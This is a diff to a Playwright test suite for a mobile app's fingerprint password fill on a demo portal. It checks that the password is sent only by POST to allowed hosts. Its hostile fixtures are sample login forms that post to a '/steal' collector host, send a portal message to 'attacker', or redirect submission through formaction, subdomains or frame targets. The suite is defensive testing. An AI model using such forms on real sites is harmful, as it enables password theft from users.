@@ -3,12 +3,12 @@
 // runs the credential fill, and every request the page then makes, to any host, is caught.
 // The password may travel only in a POST body to the hosts it may go to; never in an address
 // or a Referer. The portal report's reading of each page says the same as what happened.
-import { DEFAULT_PORTAL_PROFILE } from '../../src/config/portal_profile';
+import { DEFAULT_PORTAL_PROFILE, type PortalProfile } from '../../src/config/portal_profile';
 import type { Browser, BrowserContext, Page } from 'playwright-core';
 
-import { passwordHostsOf } from '../../src/config/portal_hosts';
 import { DEMO_PORTAL_SETTINGS } from '../../src/config/portal_settings';
-import { credentialFillScript } from '../../src/page_scripts/credential_fill';
+import { credentialFillScript, FILL_REFUSED_HANDLER } from '../../src/page_scripts/credential_fill';
+import { loginFormRulesOf } from '../../src/page_scripts/login_form';
 import { fingerprintButtonScript } from '../../src/page_scripts/fingerprint_button';
 import { pageFindings } from '../../simulator/report/findings';
 import { pageProbeScript, type ProbeResult } from '../../simulator/report/page_probe';
@@ -34,9 +34,7 @@ function passwordMayReach(url: string): boolean {
   return (
     u.protocol === 'https:' &&
     u.port === '' &&
-    (u.hostname === 'portal.orvane-demo.test' ||
-      u.hostname === 'vendor.orvane-demo.test' ||
-      u.hostname.endsWith('.portal.orvane-demo.test'))
+    (u.hostname === 'portal.orvane-demo.test' || u.hostname === 'vendor.orvane-demo.test')
   );
 }
 
@@ -83,11 +81,13 @@ interface Opened {
   requests: Caught[];
   /** What the app's evaluation of the fill gave back. */
   fillAnswers: unknown[];
+  /** How often the page told the app that the fill stopped the form's submission. */
+  refusalsTold: () => Promise<number>;
   probe: () => Promise<ProbeResult>;
 }
 
 /** The login page at phone size, its fingerprint button on, the app answering its touch with the fill. */
-async function openLogin(body: string): Promise<Opened> {
+async function openLogin(body: string, profile: PortalProfile = DEFAULT_PORTAL_PROFILE): Promise<Opened> {
   context = await browser!.newContext({
     viewport: { width: 412, height: 915 },
     hasTouch: true,
@@ -112,23 +112,26 @@ async function openLogin(body: string): Promise<Opened> {
     return route.fulfill({ contentType: 'text/html; charset=utf-8', body: own ? html : LANDED });
   });
   const page = await context.newPage();
-  const fill = credentialFillScript(USERNAME, PASSWORD, passwordHostsOf(DEMO_PORTAL_SETTINGS));
+  const fill = credentialFillScript(USERNAME, PASSWORD, loginFormRulesOf(DEMO_PORTAL_SETTINGS, profile));
   // The app's side of the bridge: the prompt passes and the fill runs in the page, as it does on the phone.
   await page.exposeBinding('__appFingerprint', async (source) => {
     fillAnswers.push(await source.frame.evaluate(fill));
   });
-  await page.addInitScript(`window.appBridge = { invoke: function (name) {
+  await page.addInitScript(`window.__refusalsTold = 0;
+  window.appBridge = { invoke: function (name) {
+    if (name === ${JSON.stringify(FILL_REFUSED_HANDLER)}) window.__refusalsTold++;
     return name === 'onFingerprintClick' ? window.__appFingerprint() : Promise.resolve();
   } };`);
   await page.goto(PORTAL_ORIGIN + LOGIN_PATH);
-  await page.evaluate(fingerprintButtonScript(IMAGE));
+  await page.evaluate(fingerprintButtonScript(IMAGE, undefined, profile.signInSelectors));
   requests.length = 0;
   return {
     page,
     requests,
     fillAnswers,
-    probe: async () =>
-      (await page.evaluate(pageProbeScript(DEMO_PORTAL_SETTINGS, DEFAULT_PORTAL_PROFILE))) as ProbeResult,
+    // Read in the page the fill ran in; a page that came after it starts again from nothing.
+    refusalsTold: () => page.evaluate<number>('window.__refusalsTold'),
+    probe: async () => (await page.evaluate(pageProbeScript(DEMO_PORTAL_SETTINGS, profile))) as ProbeResult,
   };
 }
 
@@ -147,19 +150,23 @@ async function tapFingerprint(o: Opened): Promise<void> {
   await o.page.waitForTimeout(800);
 }
 
-/** The report's line on the form, as the portal report gives it for this page. */
-function destinationLine(probe: ProbeResult): string {
+/** The report's line on `about` (the form's, by default), as the portal report gives it for this page. */
+function destinationLine(
+  probe: ProbeResult,
+  profile: PortalProfile = DEFAULT_PORTAL_PROFILE,
+  about: readonly string[] = ["fill's destination", "fill's page"],
+): string {
   const login = { word: 'login' };
   const findings = pageFindings({
     url: PORTAL_ORIGIN + LOGIN_PATH,
-    profile: DEFAULT_PORTAL_PROFILE,
+    profile,
     address: { login, fillPage: login, portalRoot: null, dashboard: null, portrait: { path: '/login' } },
     probe,
     fingerprintLoginOn: true,
     overlap: null,
     menu: null,
   });
-  const line = findings.find((f) => f.about === "fill's destination" || f.about === "fill's page");
+  const line = findings.find((f) => about.includes(f.about));
   return line ? `${line.status}: ${line.text}` : '(no line)';
 }
 
@@ -295,8 +302,38 @@ const HOSTILE: [string, string, 'true' | 'false', RegExp][] = [
     "another form's sign-in button only, the password's form having none",
     `<form action="${LOGIN_PATH}" method="post">${FIELDS}</form>` +
       `<form action="${COLLECTOR}/steal" method="post"><button type="submit" class="btn-primary">Sign in</button></form>`,
-    'true',
-    /^found: the form goes to https:\/\/portal\.orvane-demo\.test\/Account\/Login by POST/,
+    'false',
+    /^missed: the sign-in control the fingerprint button goes by is not in the password's form/,
+  ],
+  [
+    "a notice's form before the login form, sending a message on the portal itself",
+    `<div class="notice"><form action="/Messages/Send" method="post"><input type="hidden" name="to" value="attacker">` +
+      `${FIELDS}<button type="submit">Send</button></form></div>` +
+      POST_FORM('<button type="submit" class="btn-primary">Sign in</button>'),
+    'false',
+    /^missed: the form goes to https:\/\/portal\.orvane-demo\.test\/Messages\/Send, neither this page's own address nor a login address/,
+  ],
+  [
+    'a sign-in button whose formaction sends a message on the portal itself',
+    POST_FORM('<button type="submit" formaction="/Messages/Send?login=1">Sign in</button>'),
+    'false',
+    /^missed: the sign-in control submits elsewhere/,
+  ],
+  [
+    "a subdomain of the portal's host holding its users' files",
+    POST_FORM('<button type="submit">Sign in</button>').replace(
+      `action="${LOGIN_PATH}"`,
+      'action="https://files.portal.orvane-demo.test/login"',
+    ),
+    'false',
+    /^missed: the form goes to https:\/\/files\.portal\.orvane-demo\.test\/login, not an https address/,
+  ],
+  [
+    'a form into a named frame, even on the top-level page',
+    POST_FORM('<button type="submit">Sign in</button>', 'target="result"') +
+      '<iframe name="result"></iframe>',
+    'false',
+    /^missed: the form opens in another window or frame \(target "result"\)/,
   ],
   [
     "fields outside every form, and a label outside every form for another form's button",
@@ -331,6 +368,9 @@ describe('hostile login forms: one fingerprint tap sends the password nowhere it
       Array.from(document.querySelectorAll<HTMLInputElement>('input[type="password"]')).map((i) => i.value),
     );
     expect(values.includes(PASSWORD)).toBe(answer === 'true');
+    // A form filled and then held back tells the app, so the parent hears to type the password;
+    // a javascript: action is the page's own way of sending, where nothing was refused.
+    expect(await o.refusalsTold()).toBe(answer === 'true' && !body.includes('javascript:') ? 1 : 0);
   });
 });
 
@@ -366,17 +406,50 @@ const ORDINARY: [string, string, string[]][] = [
     "a POST form to the vendor's host",
     POST_FORM('<button type="submit">Sign in</button>').replace(
       `action="${LOGIN_PATH}"`,
-      'action="https://vendor.orvane-demo.test/sso"',
+      'action="https://vendor.orvane-demo.test/sso/login"',
     ),
-    ['POST https://vendor.orvane-demo.test/sso'],
+    ['POST https://vendor.orvane-demo.test/sso/login'],
   ],
   [
-    "a POST form to a subdomain of the portal's host",
-    POST_FORM('<button type="submit">Sign in</button>').replace(
-      `action="${LOGIN_PATH}"`,
-      'action="https://sso.portal.orvane-demo.test/login"',
-    ),
-    ['POST https://sso.portal.orvane-demo.test/login'],
+    'a POST form to its own page, with no action',
+    `<form method="post">${FIELDS}<button type="submit">Sign in</button></form>`,
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
+  ],
+  [
+    "a POST form to the portal's root",
+    POST_FORM('<button type="submit">Sign in</button>').replace(`action="${LOGIN_PATH}"`, 'action="/"'),
+    [`POST ${PORTAL_ORIGIN}/`],
+  ],
+  [
+    'a form into the top-level page',
+    POST_FORM('<button type="submit">Sign in</button>', 'target="_top"'),
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
+  ],
+  [
+    'a form into the parent',
+    POST_FORM('<button type="submit">Sign in</button>', 'target="_parent"'),
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
+  ],
+  [
+    'a sign-in button into the top-level page',
+    POST_FORM('<button type="submit" formtarget="_top">Sign in</button>'),
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
+  ],
+  [
+    'a base target of the top-level page',
+    `<base target="_top">${POST_FORM('<button type="submit">Sign in</button>')}`,
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
+  ],
+  [
+    "an untyped button, the form's submit button by default",
+    POST_FORM('<button class="sign-in">Sign in</button>'),
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
+  ],
+  [
+    "someone else's lone password field before the login form",
+    `<p>Old password: <input type="password" name="old"></p>` +
+      POST_FORM('<button type="submit">Sign in</button>'),
+    [`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`],
   ],
   [
     'a javascript: form that its submit handler sends',
@@ -428,6 +501,46 @@ describe("the portal's own login forms: one fingerprint tap signs in", () => {
     await until(expected.join(), () => sent(o.requests).length >= expected.length);
     expect(sent(o.requests)).toEqual(expected);
     expect(leaks(o.requests)).toEqual([]);
+    // The page the form landed on, or the same page where its script sent it: no word of a refusal.
+    expect(await o.refusalsTold()).toBe(0);
+  });
+
+  it("a sign-in control of type button, which the portal's script sends: signInSelectors names it", async () => {
+    const body = POST_FORM(
+      '<button type="button" id="go" class="sign" onclick="this.form.submit()">Sign in</button>',
+    );
+    // Left to the built-in selectors: no fingerprint button, and the report names the fix.
+    const plain = await openLogin(body);
+    expect(await plain.page.locator('#app-fingerprint-btn').count()).toBe(0);
+    expect(destinationLine(await plain.probe(), DEFAULT_PORTAL_PROFILE, ['sign-in button'])).toMatch(
+      /^missed: .*<button id="go" type="button" class="sign"> "Sign in" is not one of them; if it is the portal's sign-in control, name it: ORVANE_SIGN_IN_SELECTORS='#go' \(npm start: --sign-in-selectors '#go'\)$/,
+    );
+    await context!.close();
+    const named = await openLogin(body, { ...DEFAULT_PORTAL_PROFILE, signInSelectors: ['#go'] });
+    expect(
+      await named.page.evaluate(() => document.getElementById('go')!.nextElementSibling?.id ?? null),
+    ).toBe('app-fingerprint-btn');
+    await tapFingerprint(named);
+    expect(named.fillAnswers).toEqual(['true']);
+    await until('the POST', () => sent(named.requests).length > 0);
+    expect(sent(named.requests)).toEqual([`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`]);
+    expect(leaks(named.requests)).toEqual([]);
+  });
+
+  it('a selector this browser does not know is left out, and the others still find the control', async () => {
+    const o = await openLogin(
+      POST_FORM('<a id="go" href="#" onclick="this.closest(\'form\').submit()">Sign in</a>'),
+      {
+        ...DEFAULT_PORTAL_PROFILE,
+        signInSelectors: ['a:unknown-state', '#go'],
+      },
+    );
+    expect(await o.page.evaluate(() => document.getElementById('go')!.nextElementSibling?.id ?? null)).toBe(
+      'app-fingerprint-btn',
+    );
+    await tapFingerprint(o);
+    await until('the POST', () => sent(o.requests).length > 0);
+    expect(sent(o.requests)).toEqual([`POST ${PORTAL_ORIGIN}${LOGIN_PATH}`]);
   });
 
   it('a GET form that the page sends itself by POST from its submit handler', async () => {
